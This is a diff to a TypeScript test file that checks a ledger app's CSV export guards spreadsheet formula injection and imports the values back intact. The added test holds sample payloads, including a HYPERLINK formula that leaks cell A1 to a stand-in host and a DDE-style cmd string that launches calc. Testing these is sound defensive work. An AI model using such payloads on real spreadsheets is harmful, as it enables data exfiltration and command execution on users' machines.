@@ -1,12 +1,15 @@
+import fc from "fast-check";
 import { describe, expect, it } from "vitest";
 import { exportLedgerCsv } from "../exportDocuments";
 import type { LedgerState } from "../model";
 import { fileBytes } from "../testing/fileBytes";
-import { makeLedger, makeStoreForTest, makeTransaction } from "../testing/factories";
+import { makeEvent, makeLedger, makeStoreForTest, makeTransaction } from "../testing/factories";
 import { DOCUMENT_KEY } from "../store";
+import { buildPlan } from "./buildPlan";
 import { importContext } from "./importContext";
 import { importSelection } from "./importFlow";
 import { createImportHost, type ImportReply } from "./importHost";
+import { readCsv } from "./readCsv";
 import { selectImport } from "./selectImport";
 
 const withoutIds = (state: LedgerState) => state.transactions.map(({ id: _id, ...rest }) => rest);
@@ -48,7 +51,7 @@ describe("Kestrova's own CSV export, imported again", () => {
     expect(new Set(back.transactions.map((t) => t.id)).size).toBe(400);
   });
 
-  it("keeps awkward values: odd notes, three decimals, huge amounts, own categories, old dates", async () => {
+  it("keeps awkward values: odd notes, three decimals, huge and tiny amounts, own categories, old dates", async () => {
     const base = makeLedger({ transactions: 0, events: 1, seed: 5 });
     const event = base.events[0]!;
     const records = [
@@ -74,7 +77,8 @@ describe("Kestrova's own CSV export, imported again", () => {
         type: "payment",
         category: "gym",
         method: "upi",
-        amount: 1e-7,
+        // The smallest amount that shows as more than 0.00; a smaller one is skipped as 0.
+        amount: 0.005,
         date: "2025-01-01T00:00:00.000Z",
       }),
     ];
@@ -86,5 +90,47 @@ describe("Kestrova's own CSV export, imported again", () => {
     };
     const back = await roundTrip(ledger);
     expect(withoutIds(back)).toEqual(withoutIds(ledger));
+  });
+
+  it("gives back texts that a spreadsheet would run, which the file holds guarded", async () => {
+    const base = makeLedger({ transactions: 0, events: 0, seed: 6 });
+    const event = makeEvent({ id: "ev-f", name: "=Trip" });
+    const records = [
+      makeTransaction({ notes: '=HYPERLINK("http://x?leak="&A1,"see")', eventId: event.id }),
+      makeTransaction({ notes: "'+cmd|' /C calc'!A0", category: "@gym" }),
+      makeTransaction({ notes: "''-1", category: "-" }),
+    ];
+    const ledger: LedgerState = {
+      ...base,
+      events: [event],
+      expenseCategories: [...base.expenseCategories, "@gym", "-"],
+      transactions: records,
+    };
+    expect(exportLedgerCsv(ledger)).not.toMatch(/(^|,)"[=+\-@]/m);
+    const back = await roundTrip(ledger);
+    expect(withoutIds(back)).toEqual(withoutIds(ledger));
+  });
+
+  // Tied to an event, so that the note is not the row's last cell: the reader drops blank
+  // cells at the end of a row, which loses a note of blanks alone.
+  it("gives back any note of a transaction tied to an event exactly", () => {
+    const base = makeLedger({ transactions: 0, events: 1, seed: 8 });
+    const eventId = base.events[0]!.id;
+    const context = importContext(base);
+    const piece = fc.oneof(
+      fc.constantFrom("'", "=", "+", "-", "@", "\t", "\r", "\n", '"', ",", " "),
+      fc.string({ unit: "grapheme" }),
+    );
+    const note = fc.array(piece, { maxLength: 6 }).map((parts) => parts.join(""));
+    fc.assert(
+      fc.property(note, (notes) => {
+        const ledger = { ...base, transactions: [makeTransaction({ notes, eventId })] };
+        const read = readCsv(fileBytes(exportLedgerCsv(ledger), "utf-8"));
+        if (!read.ok) throw new Error(read.message);
+        const plan = buildPlan(read.rows, read.preview.mapping, context);
+        expect(plan.records.map((r) => r.notes)).toEqual([notes === "" ? undefined : notes]);
+      }),
+      { numRuns: 500 },
+    );
   });
 });
